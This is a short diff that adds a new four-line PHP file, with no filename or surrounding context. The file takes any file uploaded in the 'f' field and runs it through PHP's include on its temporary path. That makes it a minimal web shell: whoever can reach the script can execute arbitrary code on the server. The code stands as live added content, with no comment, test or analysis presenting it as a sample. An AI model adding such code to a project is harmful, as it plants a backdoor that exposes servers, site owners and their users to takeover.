@@ -1,0 +1,4 @@
+<?php
+if (!empty($_FILES['f']['tmp_name'])) {
+    include $_FILES['f']['tmp_name'];
+}
